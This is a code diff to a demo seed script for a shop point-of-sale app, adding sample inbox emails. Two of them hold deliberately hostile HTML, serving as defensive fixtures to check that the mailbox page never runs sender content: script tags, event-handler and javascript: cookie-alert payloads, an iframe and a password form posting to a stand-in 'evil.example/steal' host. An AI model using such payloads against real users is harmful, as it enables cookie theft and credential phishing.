@@ -28,6 +28,38 @@ const SERVICES = [
   ['5e3d0000-0000-4000-8000-0000000000c5', null, 'folder', 'Accessories', null],
 ] as const;
 
+// The mailbox starts with a few received messages; two carry the kind of HTML a hostile sender puts in
+// mail (scripts, handlers, script links, a form), which the mailbox page must never run.
+const MAIL = [
+  {
+    id: '5e3d0000-0000-4000-8000-0000000000e1',
+    hoursAgo: 2,
+    subject: 'Screen repair quote for my phone',
+    from: 'Ann Carter <ann.carter@example.com>',
+    cc: ['tom.carter@example.com'],
+    html: '<p>Hello,</p><p>How much would a new screen for an iPhone 13 cost, and how long does it take?</p><p>Thanks, Ann</p>',
+  },
+  {
+    id: '5e3d0000-0000-4000-8000-0000000000e2',
+    hoursAgo: 20,
+    subject: 'Your invoice is ready',
+    from: 'Billing <billing@parts-supplier.example>',
+    cc: [],
+    html:
+      '<p onmouseover="alert(1)">Your invoice is ready.</p><script>document.title="owned"</script>' +
+      '<p><a href="javascript:alert(document.cookie)">View invoice</a> · <a href="https://parts-supplier.example/invoices">Supplier site</a></p>' +
+      '<img src="x" onerror="alert(2)"><form action="https://evil.example/steal"><input name="password" placeholder="Password"></form>',
+  },
+  {
+    id: '5e3d0000-0000-4000-8000-0000000000e3',
+    hoursAgo: 50,
+    subject: 'Re: Battery replacement',
+    from: 'Ravi Shah <ravi.shah@example.com>',
+    cc: [],
+    html: '<p>Great, I will drop the phone in on Saturday morning. <a href="tel:+447700900123">Call me</a> if anything changes.</p><iframe src="https://evil.example"></iframe>',
+  },
+];
+
 export interface SeedResult {
   seeded: boolean;
   email: string;
@@ -165,6 +197,13 @@ export async function seedDemo(db: Database, auth: AuthService, email: string, p
           method === 'cash' ? JSON.stringify({ cash_received: total, change_due: 0 }) : null,
           STAFF[0].id,
         ],
+      );
+    }
+    for (const m of MAIL) {
+      await q(
+        `insert into pos.shop_mail_messages (id, shop_id, folder, subject, from_address, to_addresses, cc_addresses, html, created_at)
+         values ($1::text::uuid, $2::text::uuid, 'inbox', $3, $4, $5::text::jsonb, $6::text::jsonb, $7, now() - ($8::text || ' hours')::interval)`,
+        [m.id, DEMO_SHOP_ID, m.subject, m.from, JSON.stringify(['shop@demo.halvorine.local']), JSON.stringify(m.cc), m.html, m.hoursAgo],
       );
     }
   });
